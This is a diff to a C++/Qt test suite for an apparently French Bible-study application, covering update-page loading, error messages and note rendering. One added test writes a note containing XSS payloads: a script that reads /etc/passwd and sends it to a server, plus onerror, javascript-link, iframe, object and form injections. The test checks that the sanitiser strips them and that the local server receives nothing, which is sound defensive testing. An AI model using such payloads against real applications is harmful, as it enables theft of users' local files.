@@ -15,12 +15,15 @@
 #include "ui/shell/frmMain.h"
 #include "ui/shell/frmNP.h"
 #include "ui/shell/questions.h"
+#include "local_web_server.h"
 #include "shell_test_helpers.h"
 #include "ui_test_main.h"
+#include "web_test_helpers.h"
 
 #include <QAction>
 #include <QComboBox>
 #include <QDesktopServices>
+#include <QFile>
 #include <QLabel>
 #include <QLineEdit>
 #include <QToolBar>
@@ -46,6 +49,14 @@ const QString kSourceData = QStringLiteral(ORVANEL_SOURCE_DATA_DIR);
 
 QString fixturePage(const QString& name) {
     return QUrl::fromLocalFile(kFixtures + QStringLiteral("/shell/") + name).toString();
+}
+
+// A page of the fixtures served on 127.0.0.1 (the version page is read from the web only).
+QUrl servedFixture(webtest::LocalWebServer& server, const QString& name) {
+    QFile file(kFixtures + QStringLiteral("/shell/") + name);
+    file.open(QIODevice::ReadOnly);
+    server.serve("/" + name, file.readAll());
+    return server.url("/" + name);
 }
 
 }  // namespace
@@ -138,8 +149,10 @@ private slots:
         QVERIFY(questions_.isEmpty());
     }
 
-    void newerVersionOnTheLocalPage() {
-        QVERIFY(changeSetting("update_version_page", fromQt(fixturePage("maj_104.htm"))));
+    void newerVersionOnTheVersionPage() {
+        webtest::LocalWebServer server;
+        const QUrl page = servedFixture(server, "maj_104.htm");
+        QVERIFY(changeSetting("update_version_page", fromQt(page.toString())));
         loadMain();
         frmMAJ* check = Forms::get<frmMAJ>();
         QCOMPARE(check->Timer1->interval(), 1500);
@@ -159,7 +172,7 @@ private slots:
         // The page is shown as it was loaded, not as a local copy.
         check->btnDetails_Click();
         QVERIFY(!check->web->isHidden());
-        QCOMPARE(check->web->url(), QUrl(fixturePage("maj_104.htm")));
+        QCOMPARE(check->web->url(), page);
         // The menu shows the window; "X" unloads it.
         main_->menuItem("mnuMAJ")->trigger();
         QVERIFY(check->isVisible());
@@ -169,7 +182,8 @@ private slots:
     }
 
     void noMarkerClaimsNothing() {
-        QVERIFY(changeSetting("update_version_page", fromQt(fixturePage("maj_nomarker.htm"))));
+        webtest::LocalWebServer server;
+        QVERIFY(changeSetting("update_version_page", fromQt(servedFixture(server, "maj_nomarker.htm").toString())));
         loadMain();
         frmMAJ* check = Forms::get<frmMAJ>();
         QSignalSpy loaded(check->web, &QWebEngineView::loadFinished);
@@ -181,6 +195,14 @@ private slots:
         QCOMPARE(check->rtf->toPlainText(), QString());
         QVERIFY(!check->btnOpenWeb->isEnabled());
         QCOMPARE(Forms::get<frmBible>()->Label4->text(), QString("version 1.0.3"));
+    }
+
+    void aVersionPageThatIsNoWebPageIsNotRead() {
+        QVERIFY(changeSetting("update_version_page", fromQt(fixturePage("maj_104.htm"))));
+        loadMain();
+        frmMAJ* check = Forms::get<frmMAJ>();
+        QVERIFY(!check->Timer1->isActive());
+        QCOMPARE(check->web->url(), QUrl());
     }
 
     void noticeAsksOnceAndOpensOnlyTheWebPage() {
@@ -393,6 +415,65 @@ private slots:
         QVERIFY(Forms::isLoaded<frmEditeur>());
         QCOMPARE(editor->txtNote->toPlainText(), QString("nouvelle note"));
         QCOMPARE(readBytes(data / "modules/NP/Genèse 1-1.txt"), std::string("ancienne\r\n<br>note\r\n"));
+    }
+
+    void aNoteWithAScriptShowsFormattedAndSendsNothing() {
+        webtest::LocalWebServer server;
+        QVERIFY(server.listening());
+        const std::string host = server.url("").toString().toStdString();
+        // A note that reads a local file and sends it away, four ways; and formatting.
+        const std::string note =
+            "<b id=bold>gras</b> <i>italique</i> <font color='red' id=red>rouge</font>\r\n"
+            "<br><script>var x = new XMLHttpRequest(); x.open('GET', 'file:///etc/passwd', false); x.send();"
+            "new Image().src = '" + host + "/script?d=' + encodeURIComponent(x.responseText);"
+            "document.title = 'script';</script>\r\n"
+            "<br><img src=nothing.png onerror=\"new Image().src='" + host + "/onerror'; document.title='handler'\">"
+            "<a id=link href=\"javascript:new Image().src='" + host + "/link'\">lien</a>\r\n"
+            "<br><iframe src='" + host + "/frame'></iframe><object data='" + host + "/object'></object>"
+            "<form action='" + host + "/form'><input name=q value=v></form><img id=pic src='" + host + "/picture'>\r\n";
+        writeBytes(userPath("modules/NP/Genèse 1-1.txt"), note);
+        loadMain();
+        select("Genèse", "1", "1");
+        main_->menuItem("mnuNPV")->trigger();
+        QVERIFY(Forms::isLoaded<frmNP>());
+        WebView* view = Forms::get<frmNP>()->web;
+        QTRY_VERIFY_WITH_TIMEOUT(webtest::loadedText(view).contains("italique"), 20000);
+        // The formatting shows; the link is still there to click, and leads nowhere.
+        QCOMPARE(webtest::evaluate(view, "getComputedStyle(document.getElementById('bold')).fontWeight").toString(),
+                 QString("700"));
+        QCOMPARE(webtest::evaluate(view, "getComputedStyle(document.getElementById('red')).color").toString(),
+                 QString("rgb(255, 0, 0)"));
+        QCOMPARE(webtest::evaluate(view, "document.getElementById('link').textContent").toString(), QString("lien"));
+        QCOMPARE(webtest::evaluate(view, "document.querySelectorAll('script, iframe, object, form, input').length")
+                     .toInt(),
+                 0);
+        webtest::evaluate(view, "document.getElementById('link').click()");
+        QTest::qWait(1500);
+        QCOMPARE(webtest::title(view), QString());
+        QCOMPARE(server.requests(), QStringList());
+        // The note on disk is as it was written.
+        QCOMPARE(readBytes(userPath("modules/NP/Genèse 1-1.txt")), note);
+    }
+
+    void failedWritesOfTheNotePageAndThePassageAreSaid() {
+        writeBytes(userPath("modules/NP/Genèse 1-1.txt"), "une note\r\n");
+        loadMain();
+        // The user layer's "tools" is a file: neither the note page nor the passage can be written.
+        std::filesystem::remove_all(userPath("tools"));
+        writeBytes(userPath("tools"), "not a folder");
+        select("Genèse", "1", "1");
+        main_->menuItem("mnuNPV")->trigger();
+        QCOMPARE(messages_.size(), 1);
+        QCOMPARE(messages_[0].text, QString("La note ne peut pas être affichée : la page %1 n'a pas pu être écrite.")
+                                        .arg(QString::fromStdString(userPath("tools/temp.htm").string())));
+        messages_.clear();
+        main_->btnGo_Click();
+        main_->btnGo_Click();  // said once, not at every passage
+        const QString passage = QString("Le passage n'a pas pu être mémorisé dans le fichier %1 : il ne sera pas "
+                                        "repris au prochain démarrage.")
+                                    .arg(QString::fromStdString(userPath("tools/prefs.ini").string()));
+        const auto said = [&](const MessageRequest& m) { return m.text == passage; };
+        QCOMPARE(std::count_if(messages_.begin(), messages_.end(), said), 1);
     }
 
     void endingWithUnsavedEditsAsksFirst() {
